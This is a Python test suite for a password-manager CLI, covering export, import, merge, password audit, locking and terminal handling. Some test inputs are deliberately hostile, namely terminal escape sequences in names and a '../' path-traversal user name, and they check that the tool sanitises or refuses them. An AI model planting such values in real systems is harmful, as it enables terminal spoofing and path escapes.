"""Black-box tests of pivra-cli. Vaults and data.ini files are made and read
with tools/pivra_vault.py, an implementation independent of the program."""

import csv
import datetime
import fcntl
import io
import json
import os
import re
import resource
import select
import shutil
import signal
import stat
import subprocess
import sys
import tempfile
import termios
import time
import unittest

sys.path.insert(0, os.path.join(os.path.dirname(__file__), "..", "..", "tools"))
import pivra_review_marks as marks  # noqa: E402
import pivra_vault as pv  # noqa: E402

CLI = None
PASSWORD = "clave-maestra ñ"


def make_rows():
    return [
        pv.Row({"servicio": b"Gmail", "usuario": b"ana", "email": b"ana@example.org",
                "password": b"p,a\"ss", "creado": b"05/03/2024",
                "comentarios": b"l\xc3\xadnea 1\nl\xc3\xadnea 2", "pregunta": b"\xc2\xbfMascota?",
                "respuesta": b"Fido"}, imagen=2),
        pv.Row({"columna0": b"antiguo", "servicio": b"www.ejemplo.es", "usuario": b"u",
                "password": b"\xff\xfe raw", "creado": b"31/12/1999"}, imagen=30),
        pv.Row({"servicio": b"Wifi", "password": b"x"}, imagen=77),
    ]


class CliTest(unittest.TestCase):
    def setUp(self):
        self.dir = tempfile.mkdtemp(prefix="pivra-cli-test-")
        self.config = os.path.join(self.dir, "Pivra_config")
        os.makedirs(os.path.join(self.config, "users"))

    def tearDown(self):
        shutil.rmtree(self.dir)

    def add_user(self, name, rows=None, password=PASSWORD):
        folder = os.path.join(self.config, "users", name)
        os.makedirs(os.path.join(folder, "bak"))
        with open(os.path.join(folder, "data.ini"), "wb") as f:
            f.write(pv.data_ini(password.encode()))
        if rows is not None:
            with open(os.path.join(folder, "vst.datc"), "wb") as f:
                f.write(pv.encrypt_vault(rows, password.encode()))
        return folder

    def run_cli(self, *args, stdin=PASSWORD + "\n"):
        return subprocess.run([CLI, "--config", self.config, *args], input=stdin.encode(),
                              capture_output=True, timeout=30)

    def snapshot(self):
        out = {}
        for root, _, files in os.walk(self.dir):
            for name in files:
                path = os.path.join(root, name)
                with open(path, "rb") as f:
                    out[path] = f.read()
        return out

    def test_users_in_directory_order(self):
        for name in ("zoe", "ana", ".oculto"):
            self.add_user(name)
        open(os.path.join(self.config, "users", "archivo"), "w").close()
        expected = [n for n in os.listdir(os.path.join(self.config, "users"))
                    if n in ("zoe", "ana")]
        result = self.run_cli("users")
        self.assertEqual(result.returncode, 0)
        self.assertEqual(result.stdout.decode().splitlines(), expected)

    def test_check_exit_codes(self):
        self.add_user("ana")
        cases = [(PASSWORD + "\n", 0), (PASSWORD + "\r\n", 0), (PASSWORD, 0),
                 ("otra\n", 1), ("\n", 1), (PASSWORD.upper() + "\n", 1)]
        for stdin, code in cases:
            with self.subTest(stdin=stdin):
                result = self.run_cli("check", "ana", stdin=stdin)
                self.assertEqual(result.returncode, code, result.stderr)
                self.assertNotIn(PASSWORD.encode(), result.stdout + result.stderr)
        self.assertEqual(self.run_cli("check", "nadie").returncode, 2)
        self.assertEqual(self.run_cli("check", "../users/ana").returncode, 2)
        self.assertEqual(self.run_cli("check", "ana", stdin="").returncode, 2)

    def test_unreadable_settings_is_a_failure_not_a_wrong_password(self):
        folder = self.add_user("ana")
        os.remove(os.path.join(folder, "data.ini"))
        os.mkdir(os.path.join(folder, "data.ini"))
        self.assertEqual(self.run_cli("check", "ana").returncode, 2)

    def test_export_jsonl_is_lossless(self):
        self.add_user("ana", make_rows())
        result = self.run_cli("export", "ana")
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("claro", result.stderr.decode())
        lines = [json.loads(line) for line in result.stdout.decode().splitlines()]
        self.assertEqual(len(lines), 3)
        self.assertEqual(lines[0], {
            "columna0": "", "servicio": "Gmail", "usuario": "ana", "email": "ana@example.org",
            "password": "p,a\"ss", "creado": "05/03/2024", "comentarios": "línea 1\nlínea 2",
            "pregunta": "¿Mascota?", "respuesta": "Fido", "imagen": 2})
        self.assertEqual(list(lines[0].keys())[0], "columna0")
        self.assertEqual(lines[1]["columna0"], "antiguo")
        self.assertEqual(lines[1]["password"], {"base64": "//4gcmF3"})
        self.assertEqual(lines[2]["imagen"], 77)

    def test_export_then_import_gives_identical_vault_bytes(self):
        source = self.add_user("ana", make_rows())
        exported = os.path.join(self.dir, "out.jsonl")
        self.assertEqual(self.run_cli("export", "ana", "-o", exported).returncode, 0)
        self.assertEqual(stat.S_IMODE(os.stat(exported).st_mode), 0o600)
        target = self.add_user("bea")
        result = self.run_cli("import", "bea", exported)
        self.assertEqual(result.returncode, 0, result.stderr)
        with open(os.path.join(source, "vst.datc"), "rb") as f:
            original = f.read()
        for name in ("vst.datc", "bak/vst.datc"):
            with open(os.path.join(target, name), "rb") as f:
                self.assertEqual(f.read(), original, name)

    def test_import_appends_and_fills_missing_fields(self):
        folder = self.add_user("ana", make_rows()[:1])
        source = os.path.join(self.dir, "in.jsonl")
        with open(source, "w") as f:
            f.write('{"servicio": "Paypal", "password": "a"}\n\n')
            f.write('{"servicio": "mi.sitio", "password": "b", "creado": "01/01/2001"}\n')
        result = self.run_cli("import", "ana", source)
        self.assertEqual(result.returncode, 0, result.stderr)
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            rows = pv.decrypt_vault(f.read(), PASSWORD.encode())
        today = datetime.date.today().strftime("%d/%m/%Y").encode()
        self.assertEqual([(r.fields["servicio"], r.fields["creado"], r.imagen) for r in rows],
                         [(b"Gmail", b"05/03/2024", 2), (b"Paypal", today, 28),
                          (b"mi.sitio", b"01/01/2001", 30)])

    def test_an_import_whose_backup_copy_fails_is_a_success_with_a_warning(self):
        folder = self.add_user("ana", make_rows()[:1])
        # The backup copy cannot replace a folder of that name: the copy fails
        # after the vault itself is stored.
        backup = os.path.join(folder, "bak", "vst.datc")
        if os.path.exists(backup):
            os.remove(backup)
        os.makedirs(os.path.join(backup, "no-vacia"))
        source = os.path.join(self.dir, "in.jsonl")
        with open(source, "w") as f:
            f.write('{"servicio": "Paypal", "password": "a"}\n')
        result = self.run_cli("import", "ana", source)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("la lista se guardó, pero la copia de respaldo no se actualizó: ",
                      result.stderr.decode())
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            rows = pv.decrypt_vault(f.read(), PASSWORD.encode())
        self.assertEqual([r.fields["servicio"] for r in rows], [b"Gmail", b"Paypal"])
        self.assertTrue(os.path.isdir(backup))

    def test_merge_adds_what_a_conflict_copy_has_more_and_removes_nothing(self):
        rows = make_rows()
        folder = self.add_user("ana", rows[:2])
        extra = pv.Row({"servicio": b"Banco", "usuario": b"ana", "password": b"nueva"},
                       imagen=30)
        # What a sync tool leaves: the other computer's vault, which lacks one
        # of ours and has one we lack.
        copy = os.path.join(folder, "vst.sync-conflict-20261214-162146-OKQLSGV.datc")
        with open(copy, "wb") as f:
            f.write(pv.encrypt_vault([rows[0], extra], PASSWORD.encode()))
        result = self.run_cli("merge", "ana", copy)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("1 entradas llegaron del archivo; 0 se quitaron", result.stderr.decode())
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            merged = pv.decrypt_vault(f.read(), PASSWORD.encode())
        self.assertEqual([r.fields["servicio"] for r in merged],
                         [b"Gmail", b"www.ejemplo.es", b"Banco"])
        # Again: nothing is missing any more, nothing is stored twice.
        before = self.snapshot()
        result = self.run_cli("merge", "ana", copy)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("0 entradas llegaron", result.stderr.decode())
        self.assertEqual(self.snapshot(), before)

    def test_merge_refuses_a_file_it_cannot_read_and_changes_nothing(self):
        folder = self.add_user("ana", make_rows())
        other = os.path.join(self.dir, "otra.datc")
        with open(other, "wb") as f:
            f.write(pv.encrypt_vault(make_rows(), b"otra clave"))
        before = self.snapshot()
        for path in (other, os.path.join(self.dir, "no-existe")):
            result = self.run_cli("merge", "ana", path)
            self.assertEqual(result.returncode, 2, result.stderr)
            self.assertIn(path, result.stderr.decode())
        self.assertEqual(self.run_cli("merge", "ana", other, stdin="mala\n").returncode, 1)
        after = self.snapshot()
        after.pop(os.path.join(folder, "pivra.lock"), None)  # the writer's lock file stays
        self.assertEqual(after, before)
        self.assertTrue(os.path.exists(os.path.join(folder, "vst.datc")))

    def test_export_csv_reads_back_with_the_expected_cells(self):
        self.add_user("ana", make_rows())
        result = self.run_cli("export", "ana", "--format", "csv")
        self.assertEqual(result.returncode, 0, result.stderr)
        table = list(csv.reader(io.StringIO(result.stdout.decode("utf-8", "replace"),
                                            newline="")))
        self.assertEqual(table[0], ["Title", "Username", "Password", "URL", "Notes"])
        title, user, password, url, notes = table[1]
        self.assertEqual((title, user, password), ("Gmail", "ana", "p,a\"ss"))
        self.assertTrue(url.startswith("https://"), url)
        self.assertEqual(notes, "línea 1\nlínea 2\nEmail: ana@example.org\n"
                                "Pregunta secreta: ¿Mascota?\nRespuesta secreta: Fido\n"
                                "Creado: 05/03/2024")
        self.assertEqual(table[2][3], "www.ejemplo.es")
        self.assertEqual(table[3][3], "")  # Wifi has no address

    def test_export_backup_and_user_without_vault(self):
        folder = self.add_user("ana", make_rows()[:1])
        with open(os.path.join(folder, "bak", "vst.datc"), "wb") as f:
            f.write(pv.encrypt_vault(make_rows()[1:], PASSWORD.encode()))
        result = self.run_cli("export", "ana", "--backup")
        self.assertEqual(len(result.stdout.decode().splitlines()), 2)
        self.add_user("bea")
        result = self.run_cli("export", "bea")
        self.assertEqual((result.returncode, result.stdout), (0, b""))

    def test_failures_change_no_file(self):
        folder = self.add_user("ana", make_rows())
        damaged = os.path.join(self.config, "users", "rota")
        self.add_user("rota")
        with open(os.path.join(damaged, "vst.datc"), "wb") as f:
            f.write(pv.rc4_chunked(b"EVT\x02 X\0\0\0\0", PASSWORD.encode()))
        existing = os.path.join(self.dir, "existe.jsonl")
        with open(existing, "w") as f:
            f.write("previo")
        bad_json = os.path.join(self.dir, "mal.jsonl")
        with open(bad_json, "w") as f:
            f.write('{"servicio": "a", "password": "b"}\n{"servicio": \n')
        before = self.snapshot()
        cases = [
            (("export", "ana", "-o", existing), 2, ""),
            (("export", "rota"), 2, "Unable to load tree structure, the format is wrong."),
            (("import", "rota", bad_json), 2, "mal.jsonl:2"),
            (("import", "ana", bad_json), 2, "mal.jsonl:2"),
            (("import", "ana", os.path.join(self.dir, "no-existe")), 2, ""),
            (("export", "ana", "--format", "xml"), 2, ""),
            (("export", "ana"), 1, ""),
        ]
        for args, code, message in cases:
            with self.subTest(args=args):
                stdin = "mala\n" if code == 1 else PASSWORD + "\n"
                result = self.run_cli(*args, stdin=stdin)
                self.assertEqual(result.returncode, code, result.stderr)
                self.assertIn(message, result.stderr.decode())
                if code != 0:
                    self.assertEqual(result.stdout, b"")
        self.assertEqual(self.snapshot(), before)
        self.assertTrue(os.path.isdir(folder))

    def audit_rows(self):
        today = datetime.date.today()
        recent = today.strftime("%d/%m/%Y").encode()
        old = "01/01/{}".format(today.year - 3).encode()
        return [
            pv.Row({"servicio": b"Gmail", "usuario": b"ana", "password": b"kX9#mQ2$vL7!pR4@nT6w",
                    "creado": recent}, imagen=2),
            pv.Row({"servicio": b"Facebook", "usuario": b"anita", "password": b"Zq7!rT2#wP9$",
                    "creado": recent}),
            pv.Row({"servicio": b"Twitter", "usuario": b"anita", "password": b"Zq7!rT2#wP9$",
                    "creado": old}, imagen=1),
            pv.Row({"servicio": b"Paypal", "usuario": b"ANA_P", "password": b"",
                    "creado": b"31/02/2020"}, imagen=28),
            pv.Row({"servicio": b"Hotmail", "usuario": b"ana", "password": b"123456",
                    "creado": b"no es fecha"}, imagen=3),
            pv.Row({"servicio": b"\xff\x1b[2J sitio", "usuario": b"mariagonzalez",
                    "password": b"mariagonzalez", "creado": recent}, imagen=30),
        ]

    def test_audit_jsonl_reads_back_and_holds_no_password(self):
        rows = self.audit_rows()
        self.add_user("ana", rows)
        result = self.run_cli("audit", "ana", "--format", "jsonl")
        self.assertEqual(result.returncode, 0, result.stderr)
        lines = [json.loads(line) for line in result.stdout.decode().splitlines()]
        self.assertEqual([(x["index"], x["problems"]) for x in lines],
                         [(1, ["reused"]), (2, ["reused", "old"]),
                          (3, ["empty", "unreadable_date"]), (4, ["weak", "unreadable_date"]),
                          (5, ["weak"])])
        self.assertEqual(list(lines[0].keys()), ["index", "servicio", "usuario", "problems",
                                                 "guesses_log10", "reused_group"])
        self.assertEqual(list(lines[2].keys()),
                         ["index", "servicio", "usuario", "problems", "guesses_log10"])
        self.assertEqual([x.get("reused_group") for x in lines], [1, 1, None, None, None])
        self.assertEqual((lines[0]["servicio"], lines[0]["usuario"]), ("Facebook", "anita"))
        self.assertEqual(lines[4]["servicio"], {"base64": "/xtbMkogc2l0aW8="})
        self.assertEqual(lines[2]["guesses_log10"], 0)
        self.assertLess(lines[3]["guesses_log10"], 6)
        self.assertGreater(lines[0]["guesses_log10"], 10)
        # (The last password is the user name, which is shown as such.)
        for row in rows[:-1]:
            if row.fields["password"]:
                self.assertNotIn(row.fields["password"], result.stdout + result.stderr)

    def test_audit_text_table(self):
        rows = self.audit_rows()
        self.add_user("ana", rows)
        result = self.run_cli("audit", "ana")
        self.assertEqual(result.returncode, 0, result.stderr)
        text = result.stdout.decode()
        self.assertIn("Entradas revisadas: 6", text)
        self.assertIn("Con problemas: 5\n", text)
        self.assertIn("vacías: 1   débiles: 2   repetidas: 2   antiguas: 1   fecha ilegible: 2",
                      text)
        self.assertNotIn("No revisar", text)
        table = text.splitlines()[text.splitlines().index("") + 2:]
        self.assertEqual(len(table), 8)
        self.assertTrue(table[1].startswith("  2  Twitter"), table[1])
        self.assertTrue(table[1].endswith("repetida en 2 entradas, antigua (más de 2 años)"))
        self.assertTrue(table[2].endswith("contraseña vacía, fecha ilegible"))
        self.assertTrue(table[3].endswith("débil, fecha ilegible"))
        # The groups of rows that share a password, never the password.
        self.assertEqual(table[5:], ["", "Contraseñas repetidas, por grupos de entradas (#):",
                                     "  grupo 1 (2): 1, 2"])
        # No byte of the service's terminal escape reaches the terminal.
        self.assertNotIn(b"\x1b", result.stdout)
        for row in rows[:-1]:
            if row.fields["password"]:
                self.assertNotIn(row.fields["password"], result.stdout)
        self.add_user("bea", rows[:1])
        result = self.run_cli("audit", "bea")
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("Ningún problema", result.stdout.decode())
        self.assertEqual(self.run_cli("audit", "bea", "--format", "jsonl").stdout, b"")

    def test_audit_leaves_out_entries_marked_not_to_review(self):
        rows = self.audit_rows()
        folder = self.add_user("ana", rows)
        path = os.path.join(folder, "norevisar.dat")

        def mark(entries, password=PASSWORD):
            with open(path, "wb") as f:
                f.write(marks.marks_file([(r.fields, r.imagen) for r in entries],
                                         password=password.encode()))

        # Facebook (reused) and Paypal (empty, unreadable date) marked; the
        # Hotmail mark was made before its password changed.
        edited = pv.Row(dict(rows[4].fields, password=b"otra"), imagen=rows[4].imagen)
        mark([rows[1], rows[3], edited])
        before = self.snapshot()
        result = self.run_cli("audit", "ana", "--format", "jsonl")
        self.assertEqual(result.returncode, 0, result.stderr)
        lines = [json.loads(line) for line in result.stdout.decode().splitlines()]
        self.assertEqual([(x["index"], x["problems"], x.get("reused_group")) for x in lines],
                         [(2, ["reused", "old"], 1), (4, ["weak", "unreadable_date"], None),
                          (5, ["weak"], None)])
        text = self.run_cli("audit", "ana").stdout.decode()
        self.assertIn("Marcadas «No revisar» (ni se cuentan ni se muestran): 2\n", text)
        self.assertIn("Con problemas: 3\n", text)
        self.assertIn("vacías: 0   débiles: 2   repetidas: 1   antiguas: 1   fecha ilegible: 1",
                      text)
        self.assertIn("  grupo 1 (2): 1, 2", text)
        self.assertNotIn("Facebook", text)
        self.assertEqual(self.snapshot(), before)  # the audit writes nothing

        # Marks under another master password are no marks.
        mark([rows[1], rows[3]], password="otra clave")
        result = self.run_cli("audit", "ana", "--format", "jsonl")
        self.assertEqual([json.loads(x)["index"] for x in result.stdout.decode().splitlines()],
                         [1, 2, 3, 4, 5])

    def test_audit_backup_and_failures(self):
        folder = self.add_user("ana", self.audit_rows()[:1])
        with open(os.path.join(folder, "bak", "vst.datc"), "wb") as f:
            f.write(pv.encrypt_vault(self.audit_rows()[3:4], PASSWORD.encode()))
        result = self.run_cli("audit", "ana", "--backup", "--format", "jsonl")
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertEqual([json.loads(x)["problems"] for x in result.stdout.decode().splitlines()],
                         [["empty", "unreadable_date"]])
        damaged = self.add_user("rota")
        with open(os.path.join(damaged, "vst.datc"), "wb") as f:
            f.write(pv.rc4_chunked(b"EVT\x02 X\0\0\0\0", PASSWORD.encode()))
        before = self.snapshot()
        cases = [
            (("audit", "ana"), "mala\n", 1),
            (("audit", "rota"), PASSWORD + "\n", 2),
            (("audit", "nadie"), PASSWORD + "\n", 2),
            (("audit", "ana", "--format", "csv"), PASSWORD + "\n", 2),
            (("audit", "ana", "-o", "x"), PASSWORD + "\n", 2),
        ]
        for args, stdin, code in cases:
            with self.subTest(args=args):
                result = self.run_cli(*args, stdin=stdin)
                self.assertEqual(result.returncode, code, result.stderr)
                self.assertEqual(result.stdout, b"")
        self.assertEqual(self.snapshot(), before)


    def write_import_file(self):
        source = os.path.join(self.dir, "in.jsonl")
        with open(source, "w") as f:
            f.write('{"servicio": "Paypal", "password": "a"}\n')
        return source

    def test_import_refuses_a_vault_it_cannot_read(self):
        # Only "no such file" means no vault: a link that leads nowhere or
        # round in a loop is a vault that cannot be read, never replaced.
        folder = self.add_user("ana")
        backup = pv.encrypt_vault(make_rows(), PASSWORD.encode())
        with open(os.path.join(folder, "bak", "vst.datc"), "wb") as f:
            f.write(backup)
        source = self.write_import_file()
        vault = os.path.join(folder, "vst.datc")
        for target in ("movida/vst.datc", "vst.datc"):
            with self.subTest(target=target):
                if os.path.lexists(vault):
                    os.remove(vault)
                os.symlink(target, vault)
                result = self.run_cli("import", "ana", source)
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertIn("no se pudo leer la bóveda", result.stderr.decode())
                self.assertEqual(os.readlink(vault), target)
                with open(os.path.join(folder, "bak", "vst.datc"), "rb") as f:
                    self.assertEqual(f.read(), backup)
                self.assertFalse(os.path.exists(os.path.join(folder, "movida")))

    def test_import_is_refused_while_the_program_holds_the_user(self):
        folder = self.add_user("ana", make_rows())
        source = self.write_import_file()
        # What the program holds from its login until it ends: an exclusive
        # flock on the user's lock file.
        holder = os.open(os.path.join(folder, "pivra.lock"), os.O_RDWR | os.O_CREAT, 0o600)
        self.addCleanup(os.close, holder)
        fcntl.flock(holder, fcntl.LOCK_EX | fcntl.LOCK_NB)
        before = self.snapshot()
        result = self.run_cli("import", "ana", source)
        self.assertEqual(result.returncode, 2, result.stderr)
        self.assertIn("está abierto en Pivra", result.stderr.decode())
        self.assertEqual(self.snapshot(), before)
        # Reading needs no lock.
        self.assertEqual(self.run_cli("check", "ana").returncode, 0)
        exported = self.run_cli("export", "ana")
        self.assertEqual((exported.returncode, len(exported.stdout.splitlines())), (0, 3))

        fcntl.flock(holder, fcntl.LOCK_UN)
        result = self.run_cli("import", "ana", source)
        self.assertEqual(result.returncode, 0, result.stderr)
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            self.assertEqual(len(pv.decrypt_vault(f.read(), PASSWORD.encode())), 4)
        # The import held the user only while it worked.
        fcntl.flock(holder, fcntl.LOCK_EX | fcntl.LOCK_NB)


    def test_export_reads_another_vault_file_such_as_a_conflict_copy(self):
        folder = self.add_user("ana", make_rows()[:1])
        name = "vst.datc.conflicto-20260102-030405"
        with open(os.path.join(folder, name), "wb") as f:
            f.write(pv.encrypt_vault(make_rows(), PASSWORD.encode()))
        elsewhere = os.path.join(self.dir, "copia.datc")
        with open(elsewhere, "wb") as f:
            f.write(pv.encrypt_vault(make_rows()[1:], PASSWORD.encode()))
        for where, count in ((name, 3), (elsewhere, 2)):
            with self.subTest(where=where):
                result = self.run_cli("export", "ana", "--file", where)
                self.assertEqual(result.returncode, 0, result.stderr)
                self.assertEqual(len(result.stdout.splitlines()), count)
        before = self.snapshot()
        for args in (("--file", "no-existe"), ("--file", name, "--backup"), ("--file",)):
            with self.subTest(args=args):
                result = self.run_cli("export", "ana", *args)
                self.assertEqual((result.returncode, result.stdout), (2, b""), result.stderr)
        wrong = self.run_cli("export", "ana", "--file", name, stdin="otra\n")
        self.assertEqual(wrong.returncode, 1)
        self.assertEqual(self.snapshot(), before)

    def test_imagen_outside_signed_32_bits_is_a_malformed_line(self):
        folder = self.add_user("ana", make_rows()[:1])
        source = os.path.join(self.dir, "in.jsonl")
        for imagen in ("18446744073709551615", "18446744071562067968", "2147483648",
                       "-2147483649", "9223372036854775808"):
            with self.subTest(imagen=imagen):
                with open(source, "w") as f:
                    f.write('{"servicio": "a", "password": "b"}\n')
                    f.write('{"servicio": "a", "password": "b", "imagen": %s}\n' % imagen)
                before = self.snapshot()
                result = self.run_cli("import", "ana", source)
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertIn("in.jsonl:2", result.stderr.decode())
                self.assertEqual(self.snapshot(), before)
        with open(source, "w") as f:
            f.write('{"servicio": "a", "imagen": 2147483647}\n')
            f.write('{"servicio": "b", "imagen": -2147483648}\n')
        self.assertEqual(self.run_cli("import", "ana", source).returncode, 0)
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            rows = pv.decrypt_vault(f.read(), PASSWORD.encode())
        self.assertEqual([r.imagen for r in rows], [2, 2147483647, -2147483648])

    def test_export_backup_without_a_backup_copy_fails(self):
        folder = self.add_user("ana", make_rows())
        bak = os.path.join(folder, "bak")
        # A link to nothing is a backup that cannot be read, not an absent one.
        cases = {
            "no bak folder": (lambda: shutil.rmtree(bak), "no hay copia de respaldo"),
            "empty bak folder": (lambda: None, "no hay copia de respaldo"),
            "dangling link": (lambda: os.symlink(os.path.join(self.dir, "nada"),
                                                 os.path.join(bak, "vst.datc")),
                              "no se pudo leer la copia de respaldo"),
        }
        for name, (damage, message) in cases.items():
            with self.subTest(name):
                shutil.rmtree(bak, ignore_errors=True)
                os.mkdir(bak)
                damage()
                result = self.run_cli("export", "ana", "--backup")
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertEqual(result.stdout, b"")
                self.assertIn(message, result.stderr.decode())

    def test_failed_export_to_a_file_leaves_no_file(self):
        self.add_user("ana", make_rows())
        target = os.path.join(self.dir, "salida.jsonl")
        limit = 100  # bytes: less than one exported entry

        def small_files():
            resource.setrlimit(resource.RLIMIT_FSIZE, (limit, limit))

        for fmt in ("jsonl", "csv"):
            with self.subTest(fmt):
                result = subprocess.run(
                    [CLI, "--config", self.config, "export", "ana", "--format", fmt, "-o", target],
                    input=(PASSWORD + "\n").encode(), capture_output=True, timeout=30,
                    preexec_fn=small_files)
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertIn("salida.jsonl", result.stderr.decode())
                self.assertFalse(os.path.lexists(target))
                self.assertEqual(sorted(os.listdir(self.dir)), ["Pivra_config"])

    @staticmethod
    def stuck_at(pid):
        """The state, kernel wait channel and pending signals of a process."""
        parts = []
        for name in ("wchan", "stack"):
            try:
                with open("/proc/%d/%s" % (pid, name)) as f:
                    parts.append("%s: %s" % (name, f.read().strip()))
            except OSError:
                pass
        try:
            with open("/proc/%d/status" % pid) as f:
                parts += [line.strip() for line in f
                          if line.startswith(("State", "SigPnd", "ShdPnd", "SigBlk", "SigCgt"))]
        except OSError:
            pass
        return "; ".join(parts)

    def run_at_terminal(self, end):
        """Runs `check ana` on a new terminal, ends it at the password prompt
        with `end`, and gives back its wait status with the terminal's echo
        flag while prompting and afterwards."""
        master, slave = os.openpty()
        try:
            def own_terminal():
                # A signal this test runner ignores (SIGHUP under nohup) would
                # stay ignored in the program, which keeps it so on purpose.
                for ending in (signal.SIGINT, signal.SIGQUIT, signal.SIGTERM, signal.SIGHUP):
                    signal.signal(ending, signal.SIG_DFL)
                os.setsid()
                fcntl.ioctl(0, termios.TIOCSCTTY, 0)
            process = subprocess.Popen([CLI, "--config", self.config, "check", "ana"],
                                       stdin=slave, stdout=slave, stderr=slave,
                                       preexec_fn=own_terminal)
            seen = b""
            deadline = time.monotonic() + 10
            while b"Contrase" not in seen and time.monotonic() < deadline:
                if select.select([master], [], [], 0.5)[0]:
                    seen += os.read(master, 1024)
            self.assertIn(b"Contrase", seen)
            while (termios.tcgetattr(slave)[3] & termios.ECHO) and time.monotonic() < deadline:
                time.sleep(0.01)
            echo_while_prompting = termios.tcgetattr(slave)[3] & termios.ECHO
            end(process, master)
            try:
                status = process.wait(timeout=10)
            except subprocess.TimeoutExpired:
                # Say what the program was waiting on, then end it.
                where = self.stuck_at(process.pid)
                process.kill()
                process.wait()
                self.fail("the program did not end: " + where)
            return status, echo_while_prompting, termios.tcgetattr(slave)[3] & termios.ECHO
        finally:
            os.close(master)
            os.close(slave)

    def test_the_terminal_gets_its_echo_back_however_the_prompt_ends(self):
        self.add_user("ana")
        cases = [
            ("Ctrl+C", lambda p, tty: os.write(tty, b"\x03"), -signal.SIGINT),
            ("Ctrl+\\", lambda p, tty: os.write(tty, b"\x1c"), -signal.SIGQUIT),
            ("SIGTERM", lambda p, tty: p.send_signal(signal.SIGTERM), -signal.SIGTERM),
            ("SIGHUP", lambda p, tty: p.send_signal(signal.SIGHUP), -signal.SIGHUP),
            ("Ctrl+D", lambda p, tty: os.write(tty, b"\x04"), 2),
            ("password", lambda p, tty: os.write(tty, (PASSWORD + "\n").encode()), 0),
        ]
        for name, end, expected in cases:
            with self.subTest(name):
                status, echo_before, echo_after = self.run_at_terminal(end)
                self.assertEqual(status, expected)
                self.assertFalse(echo_before)
                self.assertTrue(echo_after)

    def test_users_shows_every_name_escaped_on_a_line_of_its_own(self):
        users = os.fsencode(os.path.join(self.config, "users"))
        names = [b"ana", b"e\x1b[31mrojo\x1b]0;titulo\x07", b"dos\nlineas", b"con espacio",
                 b"tab\tx", b"barra\\", b"mal\xff", b"jos\xc3\xa9", b"c1\xc2\x9b2J",
                 b"del\x7f", b"cr\rx"]
        for name in names:
            os.mkdir(os.path.join(users, name))
        result = self.run_cli("users")
        self.assertEqual(result.returncode, 0, result.stderr)
        # ls -b, in directory order (-U), is the reference.
        ls = subprocess.run(["ls", "-b", "-1", "-U", users], capture_output=True, check=True,
                            env={"LC_ALL": "C.UTF-8", "PATH": os.environ.get("PATH", "")})
        self.assertEqual(result.stdout, ls.stdout)
        lines = result.stdout.split(b"\n")
        self.assertEqual(len(lines), len(names) + 1)
        self.assertIn(b"dos\\nlineas", lines)
        self.assertIn("josé".encode(), lines)
        self.assertFalse(re.search(rb"[\x00-\x09\x0b-\x1f\x7f]|\xc2[\x80-\x9f]", result.stdout))

    def test_without_its_own_folder_it_refuses_instead_of_using_the_working_folder(self):
        # A copy of the program whose path is too long for /proc/self/exe to
        # name it, run from a folder that holds a Pivra_config of its own.
        fd = os.open(self.dir, os.O_RDONLY | os.O_DIRECTORY)
        try:
            for _ in range(25):
                os.mkdir("d" * 200, dir_fd=fd)
                inner = os.open("d" * 200, os.O_RDONLY | os.O_DIRECTORY, dir_fd=fd)
                os.close(fd)
                fd = inner
            with open(CLI, "rb") as f:
                program = f.read()
            out = os.open("pivra-cli", os.O_WRONLY | os.O_CREAT, 0o755, dir_fd=fd)
            os.write(out, program)
            os.close(out)
            os.mkdir("Pivra_config", dir_fd=fd)
            os.mkdir("Pivra_config/users", dir_fd=fd)
            os.mkdir("Pivra_config/users/ana", dir_fd=fd)
            result = subprocess.run(["./pivra-cli", "users"], capture_output=True, timeout=30,
                                    preexec_fn=lambda: os.fchdir(fd))
        finally:
            os.close(fd)
        self.assertEqual(result.returncode, 2, result.stderr)
        self.assertEqual(result.stdout, b"")
        self.assertIn("--config", result.stderr.decode())


FIXTURES = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "fixtures", "interop")


class ImportFormatsTest(unittest.TestCase):
    """Formats told from the file, entries already there, files that are no
    files, and the plain CSV that spreadsheets open."""

    setUp = CliTest.setUp
    tearDown = CliTest.tearDown
    add_user = CliTest.add_user
    run_cli = CliTest.run_cli
    snapshot = CliTest.snapshot

    def vault(self, folder):
        with open(os.path.join(folder, "vst.datc"), "rb") as f:
            return pv.decrypt_vault(f.read(), PASSWORD.encode())

    def test_the_format_is_told_from_the_file(self):
        today = datetime.date.today().strftime("%d/%m/%Y").encode()
        cases = [
            ("firefox_logins.csv", "firefox-csv", 4, (b"router.example", b"admin")),
            ("chrome_passwords_note.csv", "chrome-csv", 2, (b"viejo.example", b"\xf1and\xfa")),
            ("bitwarden.csv", "bitwarden-csv", 3, (b"Twitter", b"@ana")),
            ("bitwarden.json", "bitwarden-json", 2, (b"Instagram", b"ana.ig")),
        ]
        for number, (name, fmt, count, (servicio, usuario)) in enumerate(cases):
            with self.subTest(name):
                folder = self.add_user("u%d" % number)
                result = self.run_cli("import", "u%d" % number, os.path.join(FIXTURES, name))
                self.assertEqual(result.returncode, 0, result.stderr)
                stderr = result.stderr.decode()
                self.assertIn("%d entradas importadas (%s)" % (count, fmt), stderr)
                rows = self.vault(folder)
                self.assertEqual(len(rows), count)
                self.assertIn((servicio, usuario),
                              [(r.fields["servicio"], r.fields["usuario"]) for r in rows])
                self.assertNotIn(b"qz7", result.stdout + result.stderr)
        # Bitwarden's other items and what has no place are told, not imported.
        result = self.run_cli("import", "u3", os.path.join(FIXTURES, "bitwarden.json"),
                              "--duplicados")
        self.assertIn("1 nota segura, 1 tarjeta, 1 identidad, 1 clave SSH", result.stderr.decode())
        self.assertIn("1 entrada tenía llaves de acceso", result.stderr.decode())
        # A date from a file without dates is the day of the import.
        self.assertEqual(self.vault(os.path.join(self.config, "users", "u1"))[0].fields["creado"],
                         today)

    def test_an_encrypted_bitwarden_export_or_an_unknown_file_changes_nothing(self):
